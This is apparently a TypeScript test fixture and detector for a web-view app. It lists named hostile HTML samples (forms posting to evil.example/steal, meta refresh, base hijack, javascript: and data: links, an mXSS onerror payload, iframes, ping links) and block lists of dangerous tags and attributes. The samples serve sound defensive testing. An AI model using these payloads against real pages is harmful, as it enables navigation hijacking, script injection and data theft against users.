/**
 * Server markup that would move the web view away from the app (or run in it) if it got through:
 * each entry names the trick. Every place that shows server markup is checked against all of them.
 */
export const HOSTILE_MARKUP: ReadonlyArray<readonly [string, string]> = [
  [
    'a form with its controls',
    '<form action="https://evil.example/steal" method="post"><label for="q">Name</label>' +
      '<input id="q" name="q" value="x"><select name="s"><option>One</option></select>' +
      '<textarea name="t">note</textarea><button>Send</button></form>',
  ],
  ['a button with formaction', '<button formaction="https://evil.example/" form="app-form">Go</button>'],
  [
    'a submit input',
    '<input type="submit" formaction="https://evil.example/"><input type="image" src="x.png">',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="https://evil.example/"><a href="rules.html">relative</a>'],
  [
    'a javascript link',
    `<a href="javascript:location='https://evil.example/'">tap</a><a href=" JaVaScRiPt:alert(1)">x</a>`,
  ],
  [
    'a link into the app window',
    '<a target="_top" href="https://evil.example/">top</a><a target="_self" href="/">self</a>',
  ],
  [
    'links within the app',
    '<a href="/api/logout">out</a><a href="#top">up</a><a href="//evil.example/">host</a>',
  ],
  ['a data link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data</a>'],
  [
    'SVG links',
    '<svg><a xlink:href="https://evil.example/"><text>x</text></a><a href="javascript:alert(1)"><text>y</text></a></svg>',
  ],
  ['a MathML link', '<math href="https://evil.example/"><mi>x</mi></math>'],
  [
    'a form in an SVG foreign object',
    '<svg><foreignObject><form action="https://evil.example/"><button>go</button></form></foreignObject></svg>',
  ],
  ['a namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__hit=1">'],
  [
    'an image map',
    '<img src="x.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map>',
  ],
  [
    'a link element',
    '<link rel="prefetch" href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">',
  ],
  [
    'frames and objects',
    '<iframe srcdoc="<form></form>"></iframe><object data="https://evil.example/"></object><embed src="x">',
  ],
  [
    'a download link with a ping',
    '<a href="https://evil.example/f" download ping="https://evil.example/p">f</a>',
  ],
];

/** All of the fixture in one document. */
export const ALL_HOSTILE_MARKUP = HOSTILE_MARKUP.map(([, markup]) => markup).join('');

const MOVING_TAGS = [
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'meta',
  'base',
  'link',
  'area',
  'iframe',
  'object',
  'embed',
];
const MOVING_ATTRIBUTES = [
  'formaction',
  'action',
  'http-equiv',
  'ping',
  'download',
  'srcdoc',
  'onerror',
  'onclick',
];

/**
 * What in shown markup could still move the web view or run: forbidden elements and attributes,
 * and links other than marked web links that open apart from the app. Empty when the markup is safe.
 */
export function webViewMovers(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of root.querySelectorAll('*')) {
    const tag = element.localName;
    if (MOVING_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const attribute of MOVING_ATTRIBUTES)
      if (element.hasAttribute(attribute)) found.push(`${tag}[${attribute}]`);
    if (element.hasAttribute('xlink:href')) found.push(`${tag}[xlink:href]`);
    if (!element.hasAttribute('href')) continue;
    const href = element.getAttribute('href') ?? '';
    const webLink =
      element.namespaceURI === 'http://www.w3.org/1999/xhtml' &&
      tag === 'a' &&
      /^https?:\/\//.test(href) &&
      element.hasAttribute('data-server-link') &&
      element.getAttribute('target') === '_blank';
    if (!webLink) found.push(`${tag}[href=${href}]`);
  }
  if ((window as { __hit?: number }).__hit) found.push('a script ran');
  return found;
}

/** Parses markup without running it, for `webViewMovers`. */
export function parsed(markup: string): DocumentFragment {
  const template = document.createElement('template');
  template.innerHTML = markup;
  return template.content;
}
